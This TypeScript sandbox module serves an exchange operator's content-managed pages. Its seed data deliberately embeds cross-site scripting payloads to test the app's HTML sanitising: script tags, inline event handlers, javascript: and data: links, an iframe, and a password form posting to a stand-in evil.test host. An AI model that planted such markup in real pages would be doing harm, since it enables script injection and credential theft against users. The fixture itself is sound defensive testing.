import { defineModule } from '../core/module';
import type { SandboxState } from '../core/state';

/**
 * The operator's content-managed pages by slug. The seeded texts carry what an operator's editor
 * can let through (scripts, event handlers, javascript: and data: links, frames, relative links),
 * so the app's sanitising is exercised against real answers.
 */

interface Section {
  title?: string;
  subtitle?: string;
  short_description?: string;
  long_description?: string;
  image?: string;
  image_click_link?: string;
  button_title?: string;
  button_link?: string;
  component_type?: string;
}

type Layer = { header_title?: string; section_contents: Section[] | null } | null;

const SEED: Record<string, Layer[]> = {
  announcements: [
    {
      header_title: 'Contact',
      section_contents: [
        {
          title: 'Contact us',
          subtitle: 'We are here to help',
          short_description: 'Our support team answers around the clock.',
          long_description:
            '<p>Write to <a href="mailto:support@tarvio.test">support@tarvio.test</a> or read the ' +
            '<a href="/help/fees">fee schedule</a>.</p>' +
            '<p onclick="alert(\'clicked\')">Opening hours: <b>24/7</b><script>window.__pwned = true</script></p>' +
            '<img src="data:image/svg+xml,<svg onload=alert(1)>" onerror="window.__pwned = true">' +
            '<iframe src="https://evil.test/frame"></iframe>' +
            '<p><a href="javascript:window.__pwned = true">Claim your bonus</a></p>',
          button_title: '',
          button_link: '/support',
          component_type: 'text',
        },
        {
          subtitle: 'Community',
          long_description:
            '<ul><li>Announcements channel</li><li><a href="data:text/html,<script>alert(1)</script>">Mirror</a></li></ul>' +
            '<form action="https://evil.test"><input name="password"></form>',
          button_title: 'Visit',
          button_link: 'javascript:alert(1)',
        },
      ],
    },
    null,
  ],
  privacy: [
    {
      section_contents: [
        {
          title: 'Privacy Notice',
          subtitle: 'Privacy Notice',
          long_description:
            '<h3>What we collect</h3><p>Account, device and trading data needed to run the exchange.</p>' +
            '<style>body{display:none}</style><p>Questions: <a href="mailto:privacy@tarvio.test">privacy@tarvio.test</a></p>',
        },
      ],
    },
  ],
  'terms-conditions': [
    {
      section_contents: [
        {
          title: 'Terms & Conditions',
          subtitle: 'Terms & Conditions',
          long_description:
            '<p>By using the service you accept these terms.</p><p><a href="https://tarvio.test/terms" onmouseover="x()">Full terms</a></p>',
        },
      ],
    },
  ],
  empty: [{ section_contents: [] }, { section_contents: null }],
};

const pages = (state: SandboxState) =>
  state.module<Map<string, Layer[]>>('page', () => new Map(Object.entries(structuredClone(SEED))));

/** A page's layers as the schema carries them: an empty layer stands for one the editor left blank. */
function layersOf(state: SandboxState, slug: string) {
  return { layers: (pages(state).get(slug) ?? []).map((l) => l ?? { section_contents: [] }) };
}

export default defineModule({
  name: 'page',
  init(state) {
    state.modules.delete('page');
  },
  Query: {
    q_c_page_getDynamicPageContents(args, ctx) {
      return layersOf(ctx.state, String(args.page_slug ?? ''));
    },
    q_c_page_getLandingPageContents(_a, ctx) {
      return layersOf(ctx.state, 'announcements');
    },
  },
  control: {
    /** Replaces a page's layers: {slug, layers}. */
    setDynamicPage(state, body: { slug?: string; layers?: Layer[] }) {
      pages(state).set(String(body?.slug ?? ''), Array.isArray(body?.layers) ? body.layers : []);
      return { ok: true };
    },
  },
});
